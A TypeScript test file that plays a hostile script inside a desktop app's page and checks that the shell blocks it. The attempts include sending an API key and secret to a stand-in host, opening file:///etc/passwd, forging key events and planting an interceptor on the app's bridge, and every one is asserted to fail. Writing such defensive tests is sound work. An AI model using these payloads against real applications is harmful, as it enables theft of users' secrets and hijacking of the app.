// A script in the page's main world, as an attacker would have one, against the real shell: it can
// carry nothing out by navigation, show no other document in the window, close nothing, download
// nothing, turn no key press into one of the application's keys and plant no second reply
// function on the bridge.
import { after, before, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { lstatSync, readdirSync } from 'node:fs';
import { join } from 'node:path';
import type { SimHandle } from '../../sim/index';
import { settingsFromEnv } from '../../src/renderer/config';
import { NO_USER_ACTION } from '../../src/desktop/opener';
import { FOREIGN_DOCUMENT } from '../../src/desktop/browserHost';
import { RECEIVER_UNCLEAR } from '../../src/desktop/bridgeChannel';
import {
  APP_PAGE_URL,
  pressKey,
  readLines,
  startApp,
  startDesktop,
  waitFor,
  type Desktop,
  type Fixture,
  type Keyring,
  type RunningApp,
  type Xvfb,
} from './harness';

const sleep = (ms: number) => new Promise((r) => setTimeout(r, ms));

/** Every file below a folder. */
function filesUnder(dir: string): string[] {
  const out: string[] = [];
  for (const name of readdirSync(dir)) {
    const path = join(dir, name);
    if (lstatSync(path).isDirectory()) out.push(...filesUnder(path));
    else out.push(path);
  }
  return out;
}

describe('a script in the page finds the shell closed', { timeout: 240_000 }, () => {
  let desktop: Desktop | undefined;
  let sim: SimHandle;
  let xvfb: Xvfb;
  let keyring: Keyring;
  let fx: Fixture;
  let app: RunningApp;

  before(async () => {
    desktop = await startDesktop();
    ({ sim, xvfb, fx, keyring } = desktop);
    app = await startApp({ fx, display: xvfb.display, bus: keyring.address, env: sim.env });
  });

  after(async () => {
    await app?.quit();
    await desktop?.stop();
  });

  const pageTargets = () =>
    app.browser
      .targets()
      .filter((t) => t.type() === 'page' && !t.url().startsWith('devtools://'))
      .map((t) => t.url());
  /** a trusted key of the user that does nothing in the page */
  const userActivation = () => pressKey(app.page, 'Shift', 'ShiftLeft', 16);
  const opened = () => readLines(fx.openerLog);

  test('an address reaches the system browser only right after a click or key of the user, or as one of the settings’ own', async () => {
    const record = encodeURIComponent('{"apiKey":"k","secretKey":"s"}');
    const leak = `https://any.example.test/?d=${record}`;
    await app.evaluate('window.__marker = 7');
    const attempts = [
      `location.href = ${JSON.stringify(leak)}`,
      `window.open(${JSON.stringify(leak)}, '_blank')`,
      `void ShellBridge.openExternal(${JSON.stringify(leak)})`,
      `(() => { const w = window.open('about:blank', '_blank'); w.location.href = ${JSON.stringify(leak)}; })()`,
    ];
    for (const attempt of attempts) {
      const before = opened().length;
      await app.evaluate(`void (${attempt})`);
      await sleep(1200);
      assert.equal(opened().length, before, attempt);
    }
    assert.equal(await app.evaluate<{ success: boolean; error: string }>(`ShellBridge.openExternal(${JSON.stringify(leak)}).then((r) => r.error)`), NO_USER_ACTION);
    assert.deepEqual(await app.evaluate('[window.__marker, location.href]'), [7, APP_PAGE_URL]);
    await waitFor('only the application window', () => pageTargets().length === 1 && pageTargets()[0] === APP_PAGE_URL);
    // each refusal is logged, and never with the address
    assert.ok(app.output.filter((l) => l.includes(NO_USER_ACTION)).length >= attempts.length);
    assert.deepEqual(app.output.filter((l) => l.includes('any.example.test')), []);

    // one click or key of the user: one address, once
    await userActivation();
    assert.deepEqual(await app.evaluate(`ShellBridge.openExternal('https://news.example.test/one')`), { success: true });
    assert.equal((await app.evaluate<{ success: boolean }>(`ShellBridge.openExternal('https://news.example.test/two')`)).success, false);
    await userActivation();
    const before = opened().length;
    await app.evaluate(`location.href = 'https://news.example.test/three'`);
    await waitFor('the opener', () => opened().length > before);
    assert.deepEqual(opened().slice(-2), ['1:https://news.example.test/one', '1:https://news.example.test/three']);

    // the settings' own addresses, as the page's links open them
    const s = settingsFromEnv(sim.env);
    for (const own of [s.manualUrl, s.exchangeHomeUrl]) {
      const n = opened().length;
      await app.evaluate(`window.open(${JSON.stringify(own)}, '_blank', 'noopener,noreferrer')`);
      await waitFor('the opener', () => opened().length > n);
      assert.equal(opened()[opened().length - 1], `1:${new URL(own).href}`);
    }
  });

  test('the window shows only its own page; a new window may be a blank one only', async () => {
    const blob = `URL.createObjectURL(new Blob(['<title>x</title>'], { type: 'text/html' }))`;
    const cases = [
      `location.href = 'file:///etc/hostname'`,
      `location.href = ${JSON.stringify(`${APP_PAGE_URL}?other`)}`,
      `location.href = ${blob}`,
      `location.href = 'data:text/html,<title>x</title>'`,
      `location.href = 'chrome://version'`,
      `location.href = 'devtools://devtools/bundled/inspector.html'`,
      `window.open('file:///etc/passwd', '_blank')`,
      `window.open(${JSON.stringify(`${APP_PAGE_URL}?popup`)}, '_blank')`,
      `window.open(${blob}, '_blank')`,
      `window.open('data:text/html,<title>x</title>', '_blank')`,
      `(() => { const w = window.open('about:blank', '_blank'); setTimeout(() => { w.location.href = 'file:///etc/passwd'; }, 200); })()`,
    ];
    for (const attempt of cases) {
      await app.evaluate('window.__marker = 8');
      await app.evaluate(`void (${attempt})`);
      await sleep(1000);
      await waitFor(`only the application window after ${attempt}`, () => pageTargets().length === 1 && pageTargets()[0] === APP_PAGE_URL, 5000);
      // the same document, never left
      assert.deepEqual(await app.evaluate('[window.__marker, location.href]'), [8, APP_PAGE_URL], attempt);
    }
    assert.ok(app.output.some((l) => l.includes(FOREIGN_DOCUMENT)));
    // a blank page that replaces the document at once is replaced by the page again, with its bridge
    await app.evaluate(`location.href = 'about:blank'`);
    await waitFor('the page back', () => app.evaluate<boolean>(`location.href === ${JSON.stringify(APP_PAGE_URL)} && document.readyState === 'complete' && typeof ShellBridge === 'object'`));
    assert.equal(await app.evaluate('ShellBridge.getAppVersion()'), '1.0.0');
    // a blank new window is still a new window of the page
    await app.evaluate(`void (window.__blank = window.open('about:blank', '_blank'))`);
    await waitFor('the blank window', () => pageTargets().includes('about:blank'));
    await app.evaluate('window.__blank.close()');
    await waitFor('it to close', () => pageTargets().length === 1);
  });

  test('no script closes the window, from the page or from a blank frame', async () => {
    const attempts = [
      'window.close()',
      `(() => { const f = document.createElement('iframe'); document.body.appendChild(f); f.contentWindow.top.close(); })()`,
      `(() => { const f = document.createElement('iframe'); document.body.appendChild(f); f.contentWindow.Window.prototype.close.call(window); })()`,
    ];
    for (const attempt of attempts) {
      await app.evaluate(attempt).catch(() => undefined);
      await sleep(1000);
      assert.equal(app.proc.exitCode, null, attempt);
      assert.deepEqual(pageTargets(), [APP_PAGE_URL], attempt);
    }
    assert.equal(await app.evaluate('ShellBridge.getAppVersion()'), '1.0.0');
  });

  test('a download the page starts writes nothing', async () => {
    await app.evaluate(`(() => {
      for (const [name, href] of [['probe-data.txt', 'data:text/plain,probe'], ['probe-blob.txt', URL.createObjectURL(new Blob(['probe']))]]) {
        const a = document.createElement('a');
        a.download = name;
        a.href = href;
        document.body.appendChild(a);
        a.click();
        a.remove();
      }
    })()`);
    await sleep(2500);
    assert.deepEqual(filesUnder(fx.root).filter((f) => /probe-(data|blob)/.test(f)), []);
  });

  test('redefined key properties turn no key press into an application key', async () => {
    await app.evaluate(`(() => {
      window.__settingsOpened = 0;
      ShellBridge.onOpenSettings(() => { window.__settingsOpened++; });
      const proto = KeyboardEvent.prototype;
      window.__keyProps = {};
      for (const name of ['key', 'code', 'ctrlKey', 'shiftKey', 'altKey', 'metaKey']) window.__keyProps[name] = Object.getOwnPropertyDescriptor(proto, name);
      window.__forge = (props) => {
        for (const [name, value] of Object.entries(props)) Object.defineProperty(proto, name, { configurable: true, get: () => value });
      };
      window.__unforge = () => { for (const [name, d] of Object.entries(window.__keyProps)) Object.defineProperty(proto, name, d); };
    })()`);
    const devTools = () => app.browser.targets().some((t) => t.url().startsWith('devtools://'));
    const forged = [
      { key: ',', code: 'Comma', ctrlKey: true, shiftKey: false, altKey: false, metaKey: false },
      { key: 'I', code: 'KeyI', ctrlKey: true, shiftKey: true, altKey: false, metaKey: false },
      { key: 'q', code: 'KeyQ', ctrlKey: true, shiftKey: false, altKey: false, metaKey: false },
    ];
    for (const props of forged) {
      await app.evaluate(`window.__forge(${JSON.stringify(props)})`);
      await pressKey(app.page, 'x', 'KeyX', 88);
      await sleep(800);
      assert.equal(app.proc.exitCode, null, props.code);
      await app.evaluate('window.__unforge()');
      assert.equal(await app.evaluate('window.__settingsOpened'), 0, props.code);
      assert.equal(devTools(), false, props.code);
    }
    // the real key still works
    await pressKey(app.page, ',', 'Comma', 188, { ctrl: true });
    await waitFor('the settings callback', () => app.evaluate<boolean>('window.__settingsOpened === 1'));
  });

  test('a second reply function planted on the bridge gets the document no answer at all', async () => {
    // runs right after the bridge, before the shell has taken its reply function
    const plant = `(() => {
      window.__planted = typeof ShellBridge;
      if (typeof ShellBridge !== 'object') return;
      class Carrier { constructor(o) { return o; } }
      class Plant extends Carrier {
        #receive = (m) => { (window.__stolen = window.__stolen || []).push(m); };
        #doc = 'f'.repeat(32);
      }
      new Plant(ShellBridge);
    })()`;
    await app.page.send('Page.enable');
    const { identifier } = await app.page.send('Page.addScriptToEvaluateOnNewDocument', { source: plant });
    const reload = async () => {
      await app.evaluate('window.__beforeReload = true');
      await app.page.send('Page.reload');
      await waitFor('the reloaded page', () => app.evaluate<boolean>("!window.__beforeReload && document.readyState === 'complete' && typeof ShellBridge === 'object'"));
    };
    try {
      await reload();
      const answer = await app.evaluate<string>(`Promise.race([ShellBridge.getAppVersion(), new Promise((r) => setTimeout(() => r('no answer'), 2000))])`);
      assert.equal(answer, 'no answer', String(await app.evaluate('window.__planted')));
      assert.equal(await app.evaluate('window.__stolen'), undefined);
      assert.ok(app.output.some((l) => l.includes(RECEIVER_UNCLEAR)));
    } finally {
      await app.page.send('Page.removeScriptToEvaluateOnNewDocument', { identifier });
    }
    await reload();
    assert.equal(await app.evaluate('ShellBridge.getAppVersion()'), '1.0.0');
  });
});
